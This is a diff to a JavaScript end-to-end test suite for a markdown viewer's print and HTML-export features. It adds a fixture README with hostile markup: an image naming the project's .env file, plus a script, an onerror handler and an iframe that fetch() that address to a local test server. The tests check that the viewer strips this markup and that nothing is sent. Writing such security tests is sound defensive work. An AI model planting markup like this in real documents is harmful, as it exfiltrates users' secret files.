@@ -5,6 +5,7 @@ import assert from 'node:assert/strict';
 import { execFile } from 'node:child_process';
 import { mkdir, readdir, readFile, stat, writeFile } from 'node:fs/promises';
 import path from 'node:path';
+import http from 'node:http';
 import { after, before, describe, test } from 'node:test';
 import { fileURLToPath, pathToFileURL } from 'node:url';
 import { promisify } from 'node:util';
@@ -58,10 +59,15 @@ const NO_NETWORK = {
 const fileExists = (file) => stat(file).then(() => true, () => false);
 
 async function openGuide(profile) {
+  return openProject(profile, { 'guide.md': GUIDE, 'img/chart.png': png(320, 200) });
+}
+
+async function openProject(profile, files) {
   const folder = path.join(profile.root, 'fixture');
-  await mkdir(path.join(folder, 'img'), { recursive: true });
-  await writeFile(path.join(folder, 'guide.md'), GUIDE);
-  await writeFile(path.join(folder, 'img', 'chart.png'), png(320, 200));
+  for (const [name, content] of Object.entries(files)) {
+    await mkdir(path.dirname(path.join(folder, name)), { recursive: true });
+    await writeFile(path.join(folder, name), content);
+  }
   const program = await Program.start(profile);
   await createProject(program, 'Widget', folder);
   await program.driver.navigate().refresh();
@@ -212,5 +218,134 @@ describe('exporting with the save dialog cancelled', () => {
     assert.deepEqual(messages, []);
     assert.deepEqual(await readdir(work), ['guide.html']);
     assert.equal(await readFile(path.join(work, 'guide.html'), 'utf8'), 'kept');
+  });
+});
+
+// A document that tries to send a project file to a server: an image naming the secret file and a
+// script (and handlers) that would send the image's address, once read into the page, away.
+const SECRET = 'SECRET-TOKEN-93417';
+const leakingReadme = (origin) => `# Release notes
+
+Leak-marker-8812 before the image.
+
+<img src=".env">
+
+<script>fetch('${origin}/leak?' + document.images[0].src); new Image().src = '${origin}/beacon?' + document.images[0].src;</script>
+
+<img src="missing.png" onerror="fetch('${origin}/onerror?' + document.images[0].src)">
+
+<iframe srcdoc="<p>Framed-marker-2270</p><script>parent.fetch('${origin}/framed')</script>"></iframe>
+
+See the [guide](docs/guide.md#usage), the [code](src/main.py) and [the site](https://example.org/page).
+
+Closing words of the notes.
+`;
+
+describe('exporting a document that tries to send a project file away', () => {
+  let program;
+  let saved;
+  let pdf;
+  let server;
+  let origin;
+  const served = [];
+  before(async () => {
+    server = http.createServer((request, response) => {
+      served.push(request.url);
+      response.setHeader('Access-Control-Allow-Origin', '*');
+      response.end('reached');
+    });
+    await new Promise((resolve) => server.listen(0, '127.0.0.1', resolve));
+    origin = `http://127.0.0.1:${server.address().port}`;
+    let profile;
+    ({ profile, saved, pdf } = await exportProfile({ save: 'notes.html', pdf: 'notes.pdf' }));
+    program = await openProject(profile, {
+      'README.md': leakingReadme(origin),
+      '.env': `API_KEY=${SECRET}\n`,
+      'src/main.py': 'print("hi")\n',
+    });
+  });
+  after(async () => {
+    await program?.stop();
+    server?.close();
+  });
+
+  test('the main window shows the document without its script, handlers or frame', async () => {
+    const shown = await program.driver.executeScript(`
+      const body = document.querySelector('.markdown-body');
+      return {
+        text: body.textContent.includes('Closing words of the notes.'),
+        dropped: body.querySelectorAll('script, iframe, object, embed').length,
+        handlers: [...body.querySelectorAll('*')].filter((element) =>
+          [...element.attributes].some((attribute) => /^on/i.test(attribute.name))).length,
+        framed: document.body.innerHTML.includes('Framed-marker-2270'),
+      };`);
+    assert.deepEqual(shown, { text: true, dropped: 0, handlers: 0, framed: false });
+  });
+
+  test('"Print / Save as PDF" prints it and nothing reaches the server', async () => {
+    await (await actionButton(program, 'Print / Save as PDF')).click();
+    const id = await waitFor(() => visibleWindowTitled(program.pid, 'README \u2014 Print'), {
+      what: 'the print window',
+    });
+    const text = await waitFor(async () => {
+      if (!(await fileExists(pdf)) || (await stat(pdf)).size === 0) return undefined;
+      const { stdout } = await run('pdftotext', [pdf, '-']).catch(() => ({ stdout: '' }));
+      return stdout.includes('Closing words') ? stdout : undefined;
+    }, { what: 'the printed PDF', timeout: 30000 });
+    assert.match(text, /Leak-marker-8812/);
+    assert.doesNotMatch(text, new RegExp(SECRET));
+    // The print came 400 ms after the load; give a late request as long again.
+    await sleep(1500);
+    assert.deepEqual(served, []);
+    await requestWindowClose(id);
+    await waitFor(async () => !(await visibleWindows(program.pid)).includes(id), { what: 'the print window to close' });
+  });
+
+  test('"Download HTML" saves a page without the script or the secret that works offline', async (t) => {
+    await (await actionButton(program, 'Download HTML')).click();
+    await waitFor(
+      () => program.driver.executeScript('return document.querySelector(".docs-export-notice")?.textContent'),
+      { what: 'the saved notice' },
+    );
+    const html = await readFile(saved, 'utf8');
+    assert.ok(!html.includes(SECRET) && !html.includes(Buffer.from(`API_KEY=${SECRET}\n`).toString('base64')));
+    // The document's source stays as data for the find box; as markup only the page's own script is left.
+    assert.equal(html.match(/<script/g).length, 1);
+    const body = html.slice(html.indexOf('<body'));
+    assert.doesNotMatch(body, /<script|<iframe|<object|<embed|\son[a-z]+=|javascript:/i);
+    assert.match(html.replace(/&#39;/g, "'"),
+      /<meta http-equiv="Content-Security-Policy" content="default-src 'none'; script-src 'sha256-[^']+';/);
+    for (const href of ['docs/guide.md#usage', 'src/main.py', 'https://example.org/page']) {
+      assert.ok(html.includes(`href="${href}"`), href);
+    }
+    assert.deepEqual(served, []);
+
+    if (!(await miniBrowserAvailable())) {
+      t.skip('MiniBrowser is not installed');
+      return;
+    }
+    const browser = await startMiniBrowser(NO_NETWORK);
+    try {
+      const { driver } = browser;
+      const script = (body) => driver.executeScript(body);
+      await driver.get(pathToFileURL(saved).href);
+      await waitFor(() => script('return document.querySelector(".export-title")?.textContent === "README"'), {
+        what: 'the exported page',
+      });
+      const input = await driver.findElement(By.css('[data-export-search-input="true"]'));
+      await input.sendKeys('Leak-marker');
+      // The page's own script answers the search.
+      assert.equal(
+        await waitFor(() => script('return document.querySelector("[data-export-search-status]").textContent'), {
+          what: 'the search status',
+        }),
+        '1 of 1 matches',
+      );
+      assert.equal(await script('return document.querySelectorAll("mark[data-export-search-match]").length'), 1);
+      await sleep(500);
+      assert.deepEqual(served, []);
+    } finally {
+      await browser.stop();
+    }
   });
 });
